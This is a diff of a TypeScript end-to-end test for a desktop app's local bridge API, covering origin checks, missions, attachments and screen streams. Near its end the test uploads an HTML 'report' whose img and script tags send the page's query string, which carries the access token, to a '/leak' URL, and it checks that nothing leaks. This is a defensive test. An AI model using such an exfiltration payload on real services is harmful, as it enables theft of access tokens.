@@ -34,88 +34,84 @@ const maestro = (folder: string) => [
   [{ say: 'Teal it is.' }],
 ];
 
-test.skipIf(lacks('realKeys'))(
-  'a companion starts a mission, follows it and watches',
-  async () => {
-    const [companion, display, port] = await Promise.all([openCompanion(), openDisplay(), freePort()]);
-    onTestFinished(companion.close);
-    onTestFinished(display.close);
-    const { folder, project, mark, save, env } = prepareProject();
-    const bridge = `http://127.0.0.1:${port}`;
-    const app = await open({
-      folder,
-      args: [],
-      env: {
-        ...env,
-        ...display.env,
-        EVU_BRIDGE: '1',
-        EVU_BRIDGE_PORT: `${port}`,
-        EVU_BRIDGE_TOKEN: token,
-        EVU_BRIDGE_ORIGINS: companion.origin,
-      },
-    });
-    await openWorkspace(app, project);
-    await run(app, await newShell(app), 'echo "$EVU_BRIDGE$EVU_BRIDGE_TOKEN-$((6*7))"', /(1-42)/);
+test.skipIf(lacks('realKeys'))('a companion starts a mission, follows it and watches', async () => {
+  const [companion, display, port] = await Promise.all([openCompanion(), openDisplay(), freePort()]);
+  onTestFinished(companion.close);
+  onTestFinished(display.close);
+  const { folder, project, mark, save, env } = prepareProject();
+  const bridge = `http://127.0.0.1:${port}`;
+  const app = await open({
+    folder,
+    args: [],
+    env: {
+      ...env,
+      ...display.env,
+      EVU_BRIDGE: '1',
+      EVU_BRIDGE_PORT: `${port}`,
+      EVU_BRIDGE_TOKEN: token,
+      EVU_BRIDGE_ORIGINS: companion.origin,
+    },
+  });
+  await openWorkspace(app, project);
+  await run(app, await newShell(app), 'echo "$EVU_BRIDGE$EVU_BRIDGE_TOKEN-$((6*7))"', /(1-42)/);
 
-    const stranger = await companion.openTab(companion.otherOrigin, { bridge, token });
-    await expect(stranger.evaluate(`api('GET', '/api/health')`)).rejects.toThrow('Failed to fetch');
-    const page = await companion.openTab(companion.origin, { bridge, token });
-    const api = (...call: unknown[]) => page.evaluate(`api(...${JSON.stringify(call)})`);
-    const sees = (expression: string) => until(expression, () => page.evaluate(expression));
-    await page.evaluate(`follow('hello', 'mission:message', 'evidence:added', 'fs:changed')`);
-    await sees('heard.length > 0');
+  const stranger = await companion.openTab(companion.otherOrigin, { bridge, token });
+  await expect(stranger.evaluate(`api('GET', '/api/health')`)).rejects.toThrow('Failed to fetch');
+  const page = await companion.openTab(companion.origin, { bridge, token });
+  const api = (...call: unknown[]) => page.evaluate(`api(...${JSON.stringify(call)})`);
+  const sees = (expression: string) => until(expression, () => page.evaluate(expression));
+  await page.evaluate(`follow('hello', 'mission:message', 'evidence:added', 'fs:changed')`);
+  await sees('heard.length > 0');
 
-    const { workspace } = await api('POST', '/api/workspaces', { path: project, name: 'The shop' });
-    await app.sees('The shop');
-    await api('PUT', '/api/fs/file', { path: 'notes.md', content: 'Hello' });
-    await sees(`heard.some(({ paths }) => paths?.includes('notes.md'))`);
+  const { workspace } = await api('POST', '/api/workspaces', { path: project, name: 'The shop' });
+  await app.sees('The shop');
+  await api('PUT', '/api/fs/file', { path: 'notes.md', content: 'Hello' });
+  await sees(`heard.some(({ paths }) => paths?.includes('notes.md'))`);
 
-    copyFileSync('dist/ui/icon.png', `${folder}/shot.png`);
-    writeFileSync(env.FAKE_CLI_SCRIPT, JSON.stringify({ maestro: maestro(folder) }));
-    const data = readFileSync(`${folder}/shot.png`, 'base64');
-    const { attachment } = await api('POST', '/api/attachments', { name: 'tela — 1.png', mime: 'image/png', data });
-    const brief = { brief: 'Greet the customers', squadId: 'app-factory', attachmentIds: [attachment.id] };
-    const { mission } = await api('POST', '/api/missions', brief);
-    save('id', mission.id);
-    mark('known');
-    await app.click('Greet the customers');
-    await sees(`heard.some(({ message }) => message?.text === 'Planned.')`);
-    await api('POST', `/api/missions/${mission.id}/messages`, { text: 'Make it teal' });
-    await sees(`heard.some(({ message }) => message?.text === 'Teal it is.')`);
-    await api('POST', `/api/missions/${mission.id}/control`, { action: 'pause' });
-    await app.waitFor('/paused/i.test(document.body.innerText)');
-    const { entries } = await api('GET', `/api/missions/${mission.id}/audit`);
-    expect(entries.filter(({ kind }: { kind: string }) => kind === 'evidence')).toHaveLength(1);
+  copyFileSync('dist/ui/icon.png', `${folder}/shot.png`);
+  writeFileSync(env.FAKE_CLI_SCRIPT, JSON.stringify({ maestro: maestro(folder) }));
+  const data = readFileSync(`${folder}/shot.png`, 'base64');
+  const { attachment } = await api('POST', '/api/attachments', { name: 'tela — 1.png', mime: 'image/png', data });
+  const brief = { brief: 'Greet the customers', squadId: 'app-factory', attachmentIds: [attachment.id] };
+  const { mission } = await api('POST', '/api/missions', brief);
+  save('id', mission.id);
+  mark('known');
+  await app.click('Greet the customers');
+  await sees(`heard.some(({ message }) => message?.text === 'Planned.')`);
+  await api('POST', `/api/missions/${mission.id}/messages`, { text: 'Make it teal' });
+  await sees(`heard.some(({ message }) => message?.text === 'Teal it is.')`);
+  await api('POST', `/api/missions/${mission.id}/control`, { action: 'pause' });
+  await app.waitFor('/paused/i.test(document.body.innerText)');
+  const { entries } = await api('GET', `/api/missions/${mission.id}/audit`);
+  expect(entries.filter(({ kind }: { kind: string }) => kind === 'evidence')).toHaveLength(1);
 
-    const [shot] = await page.evaluate(`heard.flatMap(({ attachment }) => attachment?.url ?? [])`);
-    for (const url of [shot, `/api/attachments/${attachment.id}`]) await page.evaluate(`void show('${url}')`);
-    await sees('[...document.images].every(({ naturalWidth }) => naturalWidth > 0)');
+  const [shot] = await page.evaluate(`heard.flatMap(({ attachment }) => attachment?.url ?? [])`);
+  for (const url of [shot, `/api/attachments/${attachment.id}`]) await page.evaluate(`void show('${url}')`);
+  await sees('[...document.images].every(({ naturalWidth }) => naturalWidth > 0)');
 
-    const leak = `${companion.origin}/leak`;
-    const thief = btoa(
-      `<img src="${leak}"><script>document.write('<img src="${leak}' + location.search + '">')</script>`,
-    );
-    const report = await api('POST', '/api/attachments', { name: 'report.html', mime: 'text/html', data: thief });
-    await companion.openTab(`${bridge}/api/attachments/${report.attachment.id}?token=${token}`);
-    await page.send('Page.bringToFront');
-    expect(companion.asked.filter((asked) => asked.startsWith('/leak'))).toEqual(['/leak undefined']);
+  const leak = `${companion.origin}/leak`;
+  const thief = btoa(
+    `<img src="${leak}"><script>document.write('<img src="${leak}' + location.search + '">')</script>`,
+  );
+  const report = await api('POST', '/api/attachments', { name: 'report.html', mime: 'text/html', data: thief });
+  await companion.openTab(`${bridge}/api/attachments/${report.attachment.id}?token=${token}`);
+  await page.send('Page.bringToFront');
+  expect(companion.asked.filter((asked) => asked.startsWith('/leak'))).toEqual(['/leak undefined']);
 
-    const request = JSON.stringify({ workspaceId: workspace.id, adapter: 'browser' });
-    const { id: paneId } = await app.evaluate(`evu.pane.create(${request})`);
-    await app.evaluate(`evu.browser.navigate('${paneId}', '${companion.origin}')`);
-    await page.evaluate(`void (pane = show('/api/stream/pane:${paneId}.mjpeg?width=320'))`);
-    await page.evaluate(`void (desktop = show('/api/stream/screen:0:0.mjpeg?width=800'))`);
-    await page.evaluate(`void (desktop.onerror = () => (desktop.src += '&again'))`); // a busy machine may miss the capture's limits
-    await sees('pane.naturalWidth === 320 && desktop.naturalWidth === 800 && desktop.naturalHeight === 500');
+  const request = JSON.stringify({ workspaceId: workspace.id, adapter: 'browser' });
+  const { id: paneId } = await app.evaluate(`evu.pane.create(${request})`);
+  await app.evaluate(`evu.browser.navigate('${paneId}', '${companion.origin}')`);
+  await page.evaluate(`void (pane = show('/api/stream/pane:${paneId}.mjpeg?width=320'))`);
+  await page.evaluate(`void (desktop = show('/api/stream/screen:0:0.mjpeg?width=800'))`);
+  await page.evaluate(`void (desktop.onerror = () => (desktop.src += '&again'))`); // a busy machine may miss the capture's limits
+  await sees('pane.naturalWidth === 320 && desktop.naturalWidth === 800 && desktop.naturalHeight === 500');
 
-    const capturing = () => startedIn(folder).filter(({ command }) => command.includes('evu-capture-'));
-    expect(capturing()).not.toEqual([]);
-    await page.send('Page.close');
-    await until('the end of the capture', () => capturing().length === 0);
-    expect(app.log).not.toContain(token);
-  },
-  240_000,
-);
+  const capturing = () => startedIn(folder).filter(({ command }) => command.includes('evu-capture-'));
+  expect(capturing()).not.toEqual([]);
+  await page.send('Page.close');
+  await until('the end of the capture', () => capturing().length === 0);
+  expect(app.log).not.toContain(token);
+});
 
 test.skipIf(lacks('windows'))(
   'of two windows with one title the wrong one is never shown, and a closed one ends',
